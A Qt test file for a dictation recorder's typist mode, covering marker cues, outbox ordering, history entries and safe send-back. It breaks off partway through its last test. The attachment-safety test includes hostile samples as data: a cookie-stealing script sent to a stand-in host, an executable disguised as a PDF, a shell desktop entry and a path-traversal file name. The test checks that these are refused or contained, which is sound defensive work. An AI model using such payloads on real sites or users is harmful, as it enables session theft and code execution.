// The typist's side: a sent file taken from the outbox and played on the
// simulated foot switch, real SDL2 audio through its disk driver (the
// speaker writes to a file, so the cue can be found in what was played),
// markers reached as they are heard and their contents on the real
// clipboard (under Xvfb), the file completed with a typist history entry
// and sent back without ever overwriting another file.
#include "recorder/audiodevice.h"
#include "recorder/dictationfiles.h"
#include "recorder/recorder.h"
#include "recorder/recorderhost.h"
#include "recorder/recordersettings.h"
#include "recorder/dictationaudio.h"
#include "functions/catalogue.h"

#include "device/dpmdriver.h"
#include "devicecontrol/simulateddevice.h"
#include "dictation/fieldnames.h"
#include "dictation/mkfdriver.h"
#include "host/settings.h"
#include "mkfformat/mkfformat.h"
#include "typist/markerdelivery.h"

#include <QBuffer>
#include <QClipboard>
#include <QDesktopServices>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QGuiApplication>
#include <QImage>
#include <QMimeData>
#include <QPainter>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QtTest>

#include <vector>

using namespace recorder;

namespace {

// A file the typist has open is claimed: its name carries the station.
QString freeName(const QString &path)
{
    // When the name carries a station claim, the claim is stripped and the plain name returned;
    // otherwise the file name stays as it is. This lets a test compare a file opened (and so
    // renamed) by the recorder against the name it was made with, such as "letter.mkf".
    const workflow::ClaimName claim = workflow::ParseClaimName(QFileInfo(path).fileName());
    return claim.valid ? claim.freeName : QFileInfo(path).fileName();
}

} // namespace

namespace {

// Frames per second of every made file, one channel, so a frame count in the speaker file divided
// by kRate gives seconds: the 500 ms marker sits at frame kRate / 2 = 8000.
constexpr int kRate = 16000;
// The dictation's audio: one value throughout, so that the speaker's file
// shows where playback was (that value), where it was silent (0), and
// where something was mixed in (anything else).
constexpr qint16 kLevel = 100;

// A text marker to be written at a position given in milliseconds.
struct MarkerSpec {
    qint32 ms;
    QString text;
};

// A file as an author sends it: constant audio, text markers, status sent.
QString makeSentFile(const QString &path, int seconds, const QList<MarkerSpec> &markers,
                     DictationPriority priority = PriorityNormal)
{
    // The file may sit in a folder that does not exist yet, such as a test's outbox, so the folder
    // is made first.
    QDir().mkpath(QFileInfo(path).absolutePath());
    // A zero key means the file could not be made; like every failure here it comes back as a
    // message, and an empty string means success.
    const MKFKey key = CreateMKFFile(QFile::encodeName(path).constData());
    if (key == 0)
        return QStringLiteral("cannot make %1").arg(path);
    // kRate * seconds samples all at kLevel: two seconds give 32000 samples, passed to WriteAudio
    // as 64000 bytes. With zero seconds the file has no audio.
    std::vector<qint16> samples(size_t(kRate * seconds), kLevel);
    // The wave parameters must match the samples written next: 16-bit PCM, one channel, kRate per
    // second.
    MKF_SetRecordWaveParams(key, kRate, 1, MKF_WAVE_PCM_S16);
    WriteAudio(key, 0, samples.data(), std::int32_t(samples.size() * 2));
    for (const MarkerSpec &m : markers)
        AddMarker(key, m.ms, MKF_MARKER_TEXT, m.text.toUtf8().constData());
    // Sent status and a priority make the file count as work waiting in the outbox, and the
    // priority decides its place in the list.
    SetStatus(key, StatusSent);
    SetPriority(key, priority);
    // The key is closed whatever the save returned; only the return value tells the caller.
    const MkfStatus saved = SaveMKFFile(key);
    CloseMKFFile(key);
    return saved == MKF_OK ? QString() : QStringLiteral("cannot save %1").arg(path);
}

// The bytes are copied as 16-bit samples in host byte order; an odd trailing byte is dropped by
// the integer division.
std::vector<qint16> samplesOf(const QByteArray &bytes)
{
    std::vector<qint16> s(size_t(bytes.size() / 2));
    std::memcpy(s.data(), bytes.constData(), s.size() * 2);
    return s;
}

// Where the speaker played the file (silence aside), the cues are what is
// neither the file's level nor silence. A cue crosses zero now and then: a
// run of the file's level shorter than the gap between two cues belongs to
// the cue it is in. The frames of the file where each cue began.
std::vector<qint64> cuesPlayed(const QString &speaker)
{
    // With no speaker file there is nothing to scan and no cue is reported.
    QFile out(speaker);
    if (!out.open(QIODevice::ReadOnly))
        return {};
    std::vector<qint64> cueStarts;
    qint64 fileFrame = 0;
    // Starting a full second back lets the first mixed sample always count as the start of a cue,
    // since 0 - (-16000) is far above the gap.
    qint64 lastMixed = -kRate;
    // Silent samples are skipped without advancing fileFrame, so fileFrame counts only frames
    // where the file was playing: pauses before or during playback don't shift the positions
    // found.
    for (const qint16 s : samplesOf(out.readAll())) {
        if (s == 0)
            continue;
        if (s != kLevel) {
            // A mixed sample more than kRate / 10 = 1600 frames (100 ms) after the previous one
            // starts a new cue; closer ones, even with runs of kLevel between, belong to the same
            // cue.
            if (fileFrame - lastMixed > kRate / 10)
                cueStarts.push_back(fileFrame);
            lastMixed = fileFrame;
        }
        ++fileFrame;
    }
    return cueStarts;
}

// A screen capture with known pixels.
QImage capture()
{
    // Flat colour blocks on a small RGB32 image, so that after saving and reloading the image can
    // be compared pixel for pixel.
    QImage image(64, 40, QImage::Format_RGB32);
    image.fill(QColor(20, 120, 200));
    QPainter p(&image);
    p.fillRect(8, 8, 20, 10, QColor(250, 240, 10));
    p.fillRect(40, 20, 16, 16, Qt::white);
    return image;
}

// What the clipboard held when a marker was delivered.
struct Delivered {
    // The announcement line the delivery gave, and the clipboard's text, HTML and image read when
    // the signal came.
    QString line;
    QString text;
    QString html;
    QImage image;
};

// Stands in for the desktop's handler of files: what it was asked to open.
class OpenedFiles : public QObject {
    Q_OBJECT
public:
    // Filled in step: each opened URL has its file's bytes at the same index, read at the moment
    // of opening.
    QList<QUrl> urls;
    QList<QByteArray> contents;
public Q_SLOTS:
    // Registered by name with QDesktopServices::setUrlHandler, so it must stay a slot taking one
    // QUrl. A file that cannot be read adds empty contents, keeping both lists paired.
    void open(const QUrl &url)
    {
        urls << url;
        QFile file(url.toLocalFile());
        contents << (file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray());
    }
};

} // namespace

// Each test gets a fresh recorder, host and driver from init and loses them in cleanup, and works
// in folders of its own under one temporary directory.
class TestTypist : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();

    void cueSoundsWhereTheMarkerIs_data();
    void cueSoundsWhereTheMarkerIs();
    void markersReachedOncePerPlayThrough();
    void attachmentsOpenOnlyWhenAsked_data();
    void attachmentsOpenOnlyWhenAsked();
    void outboxListsWorkWaiting();
    void historyEntryReadsBack_data();
    void historyEntryReadsBack();
    void sendBackNeverOverwrites_data();
    void sendBackNeverOverwrites();
    void typistCannotChangeTheAudio();
    void roundTripOnTheFootSwitch();

private:
    void press(qint32 event_id, int wait_ms = 30);
    QString folder(const QString &leaf) const;

    // Holds every test's folders as well as the microphone and speaker files for the whole run.
    QTemporaryDir m_dir;
    // The file SDL's disk driver writes played audio to; tests empty it before playing so only
    // their own playback is scanned.
    QString m_speaker;
    // The host is made from *m_recorder, so cleanup destroys the host before the recorder.
    std::unique_ptr<Recorder> m_recorder;
    std::unique_ptr<RecorderHost> m_host;
    std::unique_ptr<DPMDriver> m_driver;
};

void TestTypist::initTestCase()
{
    QVERIFY(m_dir.isValid());
    m_speaker = m_dir.filePath(QStringLiteral("speaker.raw"));
    // An empty input file for the disk driver, so capture has something to read even though no
    // test records from it.
    QFile microphone(m_dir.filePath(QStringLiteral("microphone.raw")));
    QVERIFY(microphone.open(QIODevice::WriteOnly));
    microphone.close();
    // The SDL variables are set before startAudio, when SDL picks its driver and files.
    qputenv("SDL_AUDIODRIVER", "disk");
    qputenv("SDL_DISKAUDIOFILEIN", QFile::encodeName(microphone.fileName()));
    qputenv("SDL_DISKAUDIOFILE", QFile::encodeName(m_speaker));
    QString error;
    QVERIFY2(startAudio(&error), qPrintable(error));
    // Presses then come from SimulatedDevice instead of a real foot switch.
    devicecontrol::selectBackend(QString::fromLatin1(devicecontrol::kSimulatedBackendName));
}

// The test's name, with the data tag when there is one and its spaces turned into underscores,
// makes a folder per row: "cueSoundsWhereTheMarkerIs-cue_on/outbox". Rows therefore never see each
// other's files.
QString TestTypist::folder(const QString &leaf) const
{
    QString test = QString::fromLatin1(QTest::currentTestFunction());
    // Tests without data have no tag and use the function name alone.
    if (QTest::currentDataTag())
        test += QLatin1Char('-') + QString::fromLatin1(QTest::currentDataTag()).replace(QLatin1Char(' '), QLatin1Char('_'));
    return m_dir.filePath(QStringLiteral("%1/%2").arg(test, leaf));
}

void TestTypist::init()
{
    // The folders are set before the Recorder is made, each pointing into this test's own folder.
    SetRecorderSetting(QStringLiteral("DictationFolder"), folder(QStringLiteral("dictations")));
    SetRecorderSetting(QStringLiteral("OutboxFolder"), folder(QStringLiteral("outbox")));
    SetRecorderSetting(QStringLiteral("ReturnFolder"), folder(QStringLiteral("returned")));
    // The share's folders are there, as an office sets them up: sending
    // never makes them.
    QDir().mkpath(folder(QStringLiteral("outbox")));
    QDir().mkpath(folder(QStringLiteral("returned")));
    // The name written into the history on completion, which later tests read back.
    SetRecorderSetting(QStringLiteral("TypistName"), QStringLiteral("Ann Typist"));
    // No rewind on stop, so a stopped position stays where playback reached; one test sets a
    // second instead.
    SetRecorderSetting(QStringLiteral("AutoRewindSeconds"), QStringLiteral("0"));
    // Normal speed unless a test row asks for another.
    SetRecorderSetting(QStringLiteral("PlaybackSpeed"), QStringLiteral("100"));
    // Cues are on by default; one row of the cue test turns them off.
    SetRecorderSetting(QStringLiteral("MarkerCue"), QStringLiteral("1"));
    // The foot switch plays while held; its fourth pedal sends at once.
    for (const char *key : { "PLAY_Button1", "REDO Button1", "REDO Button2" })
        SaveSettingValue(QString::fromLatin1(key), 0);
    // Clears state left by the previous test's presses and connection.
    devicecontrol::SimulatedDevice::instance().reset();
    m_recorder = std::make_unique<Recorder>();
    // In typist mode, which the tests on the author's audio rely on to be refused.
    m_recorder->setTypist(true);
    m_host = std::make_unique<RecorderHost>(*m_recorder);
    m_driver = std::make_unique<DPMDriver>();
    // The host must attach to the driver before the simulated device is connected, or the test
    // stops here.
    QVERIFY(m_host->attach(*m_driver));
    devicecontrol::SimulatedDevice::instance().connectDevice(QStringLiteral("ACC2330"));
    // Lets the event loop handle the connection before the test body runs.
    QTest::qWait(20);
}

void TestTypist::cleanup()
{
    // The file is closed before the driver is deinitialised and the objects are destroyed, host
    // first.
    m_recorder->closeFile();
    m_driver->DPMDeinitialise();
    m_host.reset();
    m_driver.reset();
    m_recorder.reset();
}

void TestTypist::press(qint32 event_id, int wait_ms)
{
    // Event 2 is the play pedal going down and 3 it coming up, as the tests use them.
    devicecontrol::SimulatedDevice::instance().pressButton(event_id);
    // Waiting lets the press reach the recorder; callers that check the state at once pass 0.
    QTest::qWait(wait_ms);
}

void TestTypist::cueSoundsWhereTheMarkerIs_data()
{
    QTest::addColumn<bool>("cue");
    QTest::addColumn<int>("speed");
    QTest::newRow("cue on") << true << 100;
    QTest::newRow("sounds off: reached without a cue") << false << 100;
    QTest::newRow("cue on, played fast") << true << 200;
}

void TestTypist::cueSoundsWhereTheMarkerIs()
{
    QFETCH(bool, cue);
    QFETCH(int, speed);
    SetRecorderSetting(QStringLiteral("MarkerCue"), cue ? QStringLiteral("1") : QStringLiteral("0"));
    SetRecorderSetting(QStringLiteral("PlaybackSpeed"), QString::number(speed));
    const QString path = folder(QStringLiteral("outbox/letter.mkf"));
    // Markers are given out of position order, so the reached order checks that delivery follows
    // playback position rather than insertion order.
    const QString made = makeSentFile(path, 2, { { 1500, QStringLiteral("second") }, { 500, QStringLiteral("first") } });
    QVERIFY2(made.isEmpty(), qPrintable(made));
    QVERIFY(m_recorder->openFile(path));

    // Each marker counts as reached when the speaker has played up to it.
    QStringList reached;
    QList<qint64> heardAt;
    // Records each marker's key and where playback stood at that moment.
    connect(m_recorder.get(), &Recorder::markerReached, this, [&](const QString &key) {
        reached << key;
        heardAt << m_recorder->status().positionMs;
    });
    // Empties the speaker file so the scan sees only this playback.
    QFile::resize(m_speaker, 0);
    press(2, 0); // the play pedal, held to the end
    QCOMPARE(m_recorder->state(), Transport::Playing);
    // The two-second file plays to its end and stops by itself while the pedal is still held.
    QTRY_COMPARE_WITH_TIMEOUT(m_recorder->state(), Transport::Stopped, 10000);
    press(3);

    QCOMPARE(reached.size(), 2);
    // The reached keys are looked up in the open file to find which marker each one was.
    const MKFKey k = m_recorder->file().GetPrivateKey();
    QCOMPARE(GetMarkerPosition(k, reached[0].toUtf8().constData()), 500);
    QCOMPARE(GetMarkerPosition(k, reached[1].toUtf8().constData()), 1500);
    // A marker may be reached no earlier than its position has been played.
    QVERIFY2(heardAt[0] >= 500 && heardAt[1] >= 1500, "a marker was announced before it was heard");
    QVERIFY2(heardAt[0] < 1500, "the first marker was announced late");

    // Gives the audio output time to write the end of playback to the speaker file.
    QTest::qWait(200);
    // At 100 % the cues begin at the markers' frames exactly (the cue's
    // first sample is 0, so within a frame or two).
    const std::vector<qint64> cueStarts = cuesPlayed(m_speaker);
    // With cues off nothing but the file's level or silence may be in the speaker's output.
    if (!cue) {
        QVERIFY2(cueStarts.empty(), "a cue sounded with the sounds off");
        return;
    }
    QCOMPARE(cueStarts.size(), size_t(2));
    // Only at normal speed do speaker frames match file frames: 500 ms is frame 8000 = kRate / 2
    // and 1500 ms is 24000 = kRate * 3 / 2, within two frames. At 200 % only the count of cues is
    // checked.
    if (speed == 100) {
        QVERIFY2(std::abs(cueStarts[0] - kRate / 2) <= 2, qPrintable(QString::number(cueStarts[0])));
        QVERIFY2(std::abs(cueStarts[1] - kRate * 3 / 2) <= 2, qPrintable(QString::number(cueStarts[1])));
    }
}

void TestTypist::markersReachedOncePerPlayThrough()
{
    // A one-second rewind on release: stopped at, say, 750 ms the position goes back to or below
    // 300, before the marker.
    SetRecorderSetting(QStringLiteral("AutoRewindSeconds"), QStringLiteral("1"));
    const QString path = folder(QStringLiteral("outbox/letter.mkf"));
    QVERIFY(makeSentFile(path, 3, { { 300, QStringLiteral("note") } }).isEmpty());
    QVERIFY(m_recorder->openFile(path));
    QSignalSpy reached(m_recorder.get(), &Recorder::markerReached);
    for (int stop = 0; stop < 2; ++stop) {
        press(2, 0);
        // Past 700 ms the marker at 300 has been played.
        QTRY_VERIFY_WITH_TIMEOUT(m_recorder->status().positionMs > 700, 5000);
        press(3); // let go: stops, steps back a second, before the marker
        QCOMPARE(m_recorder->state(), Transport::Stopped);
        QVERIFY(m_recorder->status().positionMs <= 300);
    }
    // Played past it twice, the clipboard was given its contents once.
    QCOMPARE(reached.size(), 1);

    // From the beginning the file is played through anew; stopped before
    // it is heard, a marker queued for the speaker is not reached.
    m_recorder->toBeginning();
    // Starting again from the beginning counts as a new play-through; 20 ms of play from 100 ms
    // ends well before the marker at 300.
    m_recorder->setPositionMs(100);
    press(2, 20);
    press(3);
    // Long enough for a marker wrongly queued before the stop to have been reported.
    QTest::qWait(300);
    QCOMPARE(reached.size(), 1);
    press(2, 0);
    // Played on past 300 ms, the marker is reached a second time in this new play-through.
    QTRY_COMPARE_WITH_TIMEOUT(reached.size(), 2, 5000);
    press(3);
}

void TestTypist::attachmentsOpenOnlyWhenAsked_data()
{
    // The name may be misleading or hold folder parts; the detected type, not the name, is what
    // the announcement shows.
    QTest::addColumn<QString>("name"); // as the sender stored it
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("answer"); // to the question; "-": none may come
    QTest::addColumn<QString>("opened"); // the file's name as opened; empty: not opened
    QTest::addColumn<QString>("type");   // named in the announcement
    // Bytes that start with the ELF header, padded with zeros.
    const QByteArray elf = QByteArray("\x7F" "ELF\x02\x01\x01", 7) + QByteArray(100, '\0');
    // A web page carrying a script.
    const QByteArray html = "<!doctype html><html><script>location='http://x/'+document.cookie</script></html>";
    QTest::newRow("text opens") << "Befund.txt" << QByteArray("Bed 4.\n") << "-" << "Befund.txt" << "plain text";
    QTest::newRow("program named as a PDF: never") << "invoice.pdf" << elf << "-" << "" << "ELF executable";
    QTest::newRow("desktop entry as text: never") << "notes.txt" << QByteArray("[Desktop Entry]\nExec=sh\n") << "-" << ""
                                                   << "desktop entry";
    QTest::newRow("web page, the typist says no") << "page.html" << html << "no" << "" << "HTML page";
    QTest::newRow("web page, the typist says yes") << "page.html" << html << "yes" << "page.html" << "HTML page";
    // Folder parts and a script extension in the name, text inside: the test expects a file named
    // evil.txt inside the attachments folder.
    QTest::newRow("script name, text inside, yes: opened as text") << "../../bin/evil.sh" << QByteArray("echo hi\n") << "yes"
                                                                   << "evil.txt" << "plain text";
}

void TestTypist::attachmentsOpenOnlyWhenAsked()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, bytes);
    QFETCH(QString, answer);
    QFETCH(QString, opened);
    QFETCH(QString, type);
    const QString path = folder(QStringLiteral("outbox/letter.mkf"));
    QVERIFY(makeSentFile(path, 1, {}).isEmpty());
    const QString source = folder(QStringLiteral("attached"));
    {
        QFile file(source);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(bytes);
    }
    // AddMarker writes the new marker's key into this buffer; it is read back as a NUL-terminated
    // string below.
    QByteArray markerKey(80, '\0');
    {
        const MKFKey key = OpenMKFFile(QFile::encodeName(path).constData());
        QVERIFY(key != 0);
        // A marker without content at 500 ms, which the attachment is then added to as a file
        // marker.
        QCOMPARE(AddMarker(key, 500, MKF_MARKER_NONE, "", nullptr, markerKey.data(), std::int32_t(markerKey.size())), MKF_OK);
        QCOMPARE(AddAttachmentFromFile(key, markerKey.constData(), MKF_MARKER_FILE, QFile::encodeName(source).constData(),
                                       name.toUtf8().constData()),
                 MKF_OK);
        QCOMPARE(SaveMKFFile(key), MKF_OK);
        CloseMKFFile(key);
    }
    // The key the delivery is asked about.
    const QString marker = QString::fromUtf8(markerKey.constData());
    QVERIFY(m_recorder->openFile(path));

    MarkerDelivery delivery(*m_recorder);
    const QString attachments = folder(QStringLiteral("attachments"));
    delivery.setAttachmentFolder(attachments);
    delivery.setOpenAttachments(true);
    OpenedFiles desktop;
    QDesktopServices::setUrlHandler(QStringLiteral("file"), &desktop, "open");
    const auto unsetHandler = qScopeGuard([] { QDesktopServices::unsetUrlHandler(QStringLiteral("file")); });
    QStringList questions;
    // The question is recorded and answered at once: only a "yes" row agrees, so "no" and "-" rows
    // both decline.
    delivery.setAsker([&](const QString &question, std::function<void(bool)> reply) {
        questions << question;
        reply(answer == QLatin1String("yes"));
    });
    QStringList said;
    connect(&delivery, &MarkerDelivery::attachmentHandled, this, [&](const QString &, const QString &line) { said << line; });

    // Reached in playback, it is announced with its real type, not opened.
    const QString line = delivery.deliver(marker);
    QVERIFY2(line.contains(type), qPrintable(line));
    QVERIFY(desktop.urls.isEmpty());

    // Opening is asked for explicitly only here; every row then reports one outcome through
    // attachmentHandled.
    delivery.openAttachment(marker);
    QCOMPARE(said.size(), 1);
    // Rows marked "-" must be decided without any question.
    QCOMPARE(questions.size(), answer == QLatin1String("-") ? 0 : 1);
    if (!questions.isEmpty())
        QVERIFY2(questions[0].contains(type), qPrintable(questions[0]));
    if (opened.isEmpty()) {
        QVERIFY2(desktop.urls.isEmpty(), qPrintable(said[0]));
        // Refused or declined attachments are reported with a line that starts "not opened".
        QVERIFY2(said[0].startsWith(QLatin1String("not opened")), qPrintable(said[0]));
    } else {
        QCOMPARE(desktop.urls.size(), 1);
        const QFileInfo written(desktop.urls[0].toLocalFile());
        QCOMPARE(written.fileName(), opened);
        // The opened file must lie inside the attachments folder, so the folder parts of a stored
        // name are never followed.
        QVERIFY2(written.absoluteFilePath().startsWith(QFileInfo(attachments).absoluteFilePath() + QLatin1Char('/')),
                 qPrintable(written.absoluteFilePath()));
        QCOMPARE(desktop.contents[0], bytes);
    }
    // Only this user can reach what was written; a program was not kept.
    QCOMPARE(QFileInfo(attachments).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther | QFileDevice::ExeOther),
             QFileDevice::Permissions());
    // For a program or desktop entry, no file at all may have been written under the folder.
    if (type == QLatin1String("ELF executable") || type == QLatin1String("desktop entry")) {
        QDirIterator files(attachments, QDir::Files, QDirIterator::Subdirectories);
        QVERIFY2(!files.hasNext(), qPrintable(files.hasNext() ? files.next() : QString()));
    }
}

void TestTypist::outboxListsWorkWaiting()
{
    const QString outbox = folder(QStringLiteral("outbox"));
    // Four sent files, one of them urgent, listed by name in the outbox.
    QVERIFY(makeSentFile(outbox + QStringLiteral("/a-normal.mkf"), 1, {}).isEmpty());
    QVERIFY(makeSentFile(outbox + QStringLiteral("/b-urgent.mkf"), 1, {}, PriorityUrgent).isEmpty());
    QVERIFY(makeSentFile(outbox + QStringLiteral("/c-normal.mkf"), 1, {}).isEmpty());
    QVERIFY(makeSentFile(outbox + QStringLiteral("/d-done.mkf"), 1, {}).isEmpty());
    {
        cMKFDriver done;
        QVERIFY(done.MKF_OpenFile(outbox + QStringLiteral("/d-done.mkf")));
        // Completed, this file is no longer waiting.
        QVERIFY(workflow::Complete(done, QStringLiteral("Bo"), QStringLiteral("typed")));
        done.MKF_CloseFile();
    }
    // An empty file that is not a valid dictation, which the listing must leave out.
    QFile(outbox + QStringLiteral("/e-broken.mkf")).open(QIODevice::WriteOnly);

    QStringList names;
    for (const QString &path : workflow::ListFree(outbox))
        names << QFileInfo(path).fileName();
    // Urgent work first, then normal files by name; the completed and broken files are absent.
    QCOMPARE(names, QStringList({ "b-urgent.mkf", "a-normal.mkf", "c-normal.mkf" }));

    // The typist's next file goes the same way round, and keeps the author's
    // position apart from the typist's own.
    QVERIFY(m_recorder->openNextFile());
    // Opening claims the file, so its name is compared without the claim.
    QCOMPARE(freeName(m_recorder->filePath()), QStringLiteral("b-urgent.mkf"));
    // The typist's position in the urgent file before moving to the next one.
    m_recorder->setPositionMs(400);
    QVERIFY(m_recorder->openNextFile());
    QCOMPARE(freeName(m_recorder->filePath()), QStringLiteral("a-normal.mkf"));
    QVERIFY(m_recorder->openFile(outbox + QStringLiteral("/b-urgent.mkf")));
    // Reopened, the typist's 400 ms comes back while the file's own recorder position still reads
    // 0.
    QCOMPARE(m_recorder->status().positionMs, 400);
    QCOMPARE(m_recorder->file().MKF_GetRecorderPosition(), 0);
}

void TestTypist::historyEntryReadsBack_data()
{
    // The history count field as another program may have left it; "-" means the field is absent.
    QTest::addColumn<QString>("before"); // P_NUM_HISTORY as the file has it; "-": no field
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("index");
    QTest::newRow("first entry") << "-" << "Typed, 2 pages." << "00";
    QTest::newRow("after two entries") << "2" << "Corrected the dates" << "02";
    // The count is taken from the leading word: "1.0 entries" becomes 1, so the new entry's index
    // is 01.
    QTest::newRow("count written by another program") << "1.0 entries" << "again" << "01";
    // An ampersand and a literal reference lookalike must both come back exactly as written.
    QTest::newRow("ampersand and a reference lookalike") << "-" << "Tom & Jerry &#38; co" << "00";
    // Non-ASCII letters, an emoji and CRLF line breaks must come back unchanged, though the stored
    // field is plain ASCII.
    QTest::newRow("beyond ASCII, and lines") << "-" << "Größe — ok\r\nsecond line 🎤" << "00";
}

void TestTypist::historyEntryReadsBack()
{
    QFETCH(QString, before);
    QFETCH(QString, text);
    QFETCH(QString, index);
    const QString path = folder(QStringLiteral("letter.mkf"));
    QVERIFY(makeSentFile(path, 1, {}).isEmpty());
    // The driver is used directly here, without the recorder.
    cMKFDriver driver;
    QVERIFY(driver.MKF_OpenFile(path));
    QList<HistoryEntry> earlier;
    if (before != QLatin1String("-")) {
        QVERIFY(driver.MKF_AddField(kFieldNumHistory, before));
        // The part before the first space converted to a number: "2" gives 2, "1.0 entries" gives
        // 1, and the loop writes that many earlier entries.
        const int count = int(before.section(QLatin1Char(' '), 0, 0).toDouble());
        for (int i = 0; i < count; ++i) {
            // Two digits, zero padded: entry 0 uses fields ending in "00", entry 1 in "01".
            const QString nn = QStringLiteral("%1").arg(i, 2, 10, QLatin1Char('0'));
            earlier.append({ QStringLiteral("2026-01-0%1 09:00").arg(i + 1), QStringLiteral("Typist %1").arg(i),
                             QStringLiteral("entry %1").arg(i) });
            driver.MKF_AddField(kFieldHistoryDate + nn, earlier.last().date);
            driver.MKF_AddField(kFieldHistoryName + nn, earlier.last().name);
            driver.MKF_AddField(kFieldHistoryText + nn, earlier.last().text);
        }
    }
    // A fixed completion time, so the stored date string can be predicted exactly.
    const QDateTime when(QDate(2026, 12, 13), QTime(7, 5));
    QVERIFY(workflow::Complete(driver, QStringLiteral("Ann Typist"), text, when));
    driver.MKF_CloseFile();

    // Read back from the file as saved.
    QVERIFY(driver.MKF_OpenFile(path));
    // Completion sets the file to 100 % and the completed status.
    QCOMPARE(driver.MKF_GetPercentageComplete(), 100);
    QCOMPARE(driver.MKF_GetStatus(), qint32(StatusCompleted));
    // The count is rewritten as a plain number one above the earlier entries, whatever form it had
    // before.
    QCOMPARE(driver.MKF_GetFieldValue(kFieldNumHistory), QString::number(earlier.size() + 1));
    const QString stored = driver.MKF_GetFieldValue(kFieldHistoryText + index);
    // Every stored character must be below 0x7F, so the text is held in an encoded form.
    for (const QChar c : stored)
        QVERIFY2(c.unicode() < 0x7F, "stored text is not plain ASCII");
    const HistoryEntry added { QStringLiteral("2026-12-13 07:05"), QStringLiteral("Ann Typist"), text };
    // Decoded, the earlier entries come back in order with the new one last, its text exactly as
    // given.
    QCOMPARE(TypistHistory(driver), earlier + QList<HistoryEntry> { added });
    // The comments display lists the newest entry first.
    const QString crlf = QStringLiteral("\r\n");
    const QString comments = driver.GetComments();
    // The comments text starts with the heading and the newest entry: date, name and text, each
    // ended by CRLF.
    QVERIFY2(comments.startsWith(QStringLiteral("Typist History:") + crlf + added.date + crlf + added.name + crlf + text + crlf),
             qPrintable(comments));
    driver.MKF_CloseFile();
}

void TestTypist::sendBackNeverOverwrites_data()
{
    QTest::addColumn<QString>("taken");   // a file already in the return folder; empty: none
    // Empty means sending back must fail and leave the file where it was.
    QTest::addColumn<QString>("expected"); // the name it is sent back as; empty: not sent back
    QTest::newRow("free name") << "" << "letter.mkf";
    QTest::newRow("name taken") << "letter.mkf" << "letter (2).mkf";
    // "!" puts the return folder below an ordinary file, where it cannot be made.
    QTest::newRow("return folder cannot be made") << "!" << "";
}

void TestTypist::sendBackNeverOverwrites()
{
    QFETCH(QString, taken);
    QFETCH(QString, expected);
    const QString outbox = folder(QStringLiteral("outbox"));
    QString returned = folder(QStringLiteral("returned"));
    const QString path = outbox + QStringLiteral("/letter.mkf");
    QVERIFY(makeSentFile(path, 1, { { 200, QStringLiteral("see the form") } }).isEmpty());
    // The return folder exists for the blocking file or the already taken name to be written into.
    QDir().mkpath(returned);
    if (taken == QLatin1String("!")) {
        // A file where the folder should be.
        QFile blocker(returned + QStringLiteral("/file"));
        QVERIFY(blocker.open(QIODevice::WriteOnly));
        // The return folder's path now runs through a regular file.
        returned = blocker.fileName() + QStringLiteral("/returned");
    } else if (!taken.isEmpty()) {
        QFile other(returned + QLatin1Char('/') + taken);
        QVERIFY(other.open(QIODevice::WriteOnly));
        other.write("somebody else's");
    }
    // Set after init, so this row's return folder replaces the default one.
    SetRecorderSetting(QStringLiteral("ReturnFolder"), returned);

    QVERIFY(m_recorder->openFile(path));
    // Sending back is refused while the file is not complete.
    QVERIFY(!m_recorder->sendBack()); // not complete yet
    QVERIFY(m_recorder->completeFile(QStringLiteral("done")));
    // The result must match whether a name is expected for this row.
    QCOMPARE(m_recorder->sendBack(), !expected.isEmpty());
    if (expected.isEmpty()) {
        // After a failed send the file stays open, in the outbox under its own name.
        QVERIFY(m_recorder->isOpen());
        QCOMPARE(QFileInfo(m_recorder->filePath()).absolutePath(), QFileInfo(path).absolutePath());
        QCOMPARE(freeName(m_recorder->filePath()), QFileInfo(path).fileName());
        return;
    }
    // Sent, the file is closed and the outbox is empty, hidden files included, so nothing was left
    // behind there.
    QVERIFY(!m_recorder->isOpen());
    QVERIFY2(!QFileInfo::exists(path), "the completed file stayed in the outbox");
    QCOMPARE(QDir(outbox).entryList(QDir::Files | QDir::Hidden), QStringList());
    if (!taken.isEmpty()) {
        // The file that already had the name still holds its own bytes.
        QFile other(returned + QLatin1Char('/') + taken);
        QVERIFY(other.open(QIODevice::ReadOnly));
        QCOMPARE(other.readAll(), QByteArray("somebody else's"));
    }
    cMKFDriver back;
    // With the name taken, the file arrives as "letter (2).mkf".
    QVERIFY(back.MKF_OpenFile(returned + QLatin1Char('/') + expected));
    QCOMPARE(back.MKF_GetStatus(), qint32(StatusCompleted));
    QCOMPARE(back.MKF_GetFieldValue(kFieldHistoryName + QStringLiteral("00")), QStringLiteral("Ann Typist"));
    QCOMPARE(back.MkfGetNumMarkers(), qint16(1));
    // One second of 16-bit mono audio: 16000 * 2 = kRate * 2 bytes, unchanged by the round trip.
    QCOMPARE(GetAudioSize(back.GetPrivateKey()), qint64(kRate * 2));
    back.MKF_CloseFile();
}

void TestTypist::typistCannotChangeTheAudio()
{
    // A file with an edit to undo and one to redo: two takes, the second undone.
    const QString path = folder(QStringLiteral("outbox/letter.mkf"));
    // A file with no audio, filled by the takes below.
    QVERIFY(makeSentFile(path, 0, {}).isEmpty());
    {
        const MKFKey key = OpenMKFFile(QFile::encodeName(path).constData());
        QVERIFY(key != 0);
        DictationAudio takes(key, RecordingFormat());
        // One second of audio in the recording format, every byte 0x10.
        const QByteArray second(takes.format().bytesPerSecond(), '\x10');
        QString error;
        // Two one-second takes appended at the end; undoing the second leaves 1000 ms with one
        // undo and one redo available.
        for (int take = 0; take < 2; ++take) {
            QVERIFY2(takes.begin(RecordMode::Append, takes.lengthFrames(), &error), qPrintable(error));
            QVERIFY2(takes.append(second.constData(), second.size(), &error), qPrintable(error));
            takes.end();
        }
        QVERIFY(takes.undo());
        QVERIFY2(takes.save(&error), qPrintable(error));
        CloseMKFFile(key);
    }
    QVERIFY(m_recorder->openFile(path));
    const RecorderStatus before = m_recorder->status();
    QCOMPARE(before.lengthMs, 1000);
    QCOMPARE(before.undoCount, 1);
    QCOMPARE(before.redoCount, 1);
    // In typist mode the recorder reports why the audio is locked.
